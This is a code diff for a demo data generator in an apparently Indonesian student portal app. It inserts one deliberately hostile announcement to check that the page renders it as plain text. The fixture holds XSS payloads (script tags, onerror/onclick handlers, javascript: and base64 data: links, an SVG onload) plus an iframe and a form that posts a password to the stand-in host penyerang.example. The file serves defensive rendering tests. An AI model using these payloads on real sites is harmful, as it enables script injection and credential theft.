@@ -94,6 +94,27 @@ const TEMPLATES: Template[] = [
 
 const NEWEST_ID = 90_000;
 
+/**
+ * One announcement in the stream carries a body written to attack the page
+ * that shows it: a script, event handlers, javascript: and data: addresses, a
+ * frame and a form. The app must show its plain text and run or open nothing.
+ */
+export const HOSTILE_POSITION = 10;
+const HOSTILE: { judul: string; html: string } = {
+  judul: 'Uji Keamanan Tampilan Pengumuman',
+  html:
+    `<p>Pengumuman ini memuat kode yang tidak boleh dijalankan oleh aplikasi.</p>` +
+    `<script>window.__diretas = 'script'; alert('script');</script>` +
+    `<p onclick="window.__diretas = 'onclick'">Paragraf dengan onclick.</p>` +
+    `<img src="x" onerror="window.__diretas = 'onerror'; alert('onerror')">` +
+    `<img src="data:image/svg+xml;base64,PHN2ZyB4bWxucz0iaHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmciIG9ubG9hZD0iYWxlcnQoMSkiLz4=">` +
+    `<p><a href="javascript:window.__diretas = 'javascript'; alert('javascript')">Tautan javascript</a></p>` +
+    `<p><a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgnZGF0YScpPC9zY3JpcHQ+">Tautan data</a></p>` +
+    `<iframe src="https://penyerang.example/bingkai"></iframe>` +
+    `<form action="https://penyerang.example/kirim" method="post"><input name="sandi" value="rahasia"><button>Kirim</button></form>` +
+    `<p>Akhir pengumuman uji.</p>`,
+};
+
 export function pengumumanList(context: DemoContext): PengumumanJson[] {
   const count = context.student.announcements;
   const term = termOf(context.today);
@@ -106,11 +127,14 @@ export function pengumumanList(context: DemoContext): PengumumanJson[] {
     const ownTerm = shiftTerm(term, -Math.floor(k / 25));
     const { GanjilGenap, TahunAkademik } = termLabel(ownTerm);
     const nextLabel = termLabel(shiftTerm(ownTerm, 1));
-    const { judul, html } = TEMPLATES[k % TEMPLATES.length](
-      `${GanjilGenap} ${TahunAkademik}`,
-      `${nextLabel.GanjilGenap} ${nextLabel.TahunAkademik}`,
-      Math.floor(k / TEMPLATES.length) + 1,
-    );
+    const { judul, html } =
+      k === HOSTILE_POSITION
+        ? HOSTILE
+        : TEMPLATES[k % TEMPLATES.length](
+            `${GanjilGenap} ${TahunAkademik}`,
+            `${nextLabel.GanjilGenap} ${nextLabel.TahunAkademik}`,
+            Math.floor(k / TEMPLATES.length) + 1,
+          );
     const published = new Date(moment);
     const item: PengumumanJson = {
       Pengumuman: html,
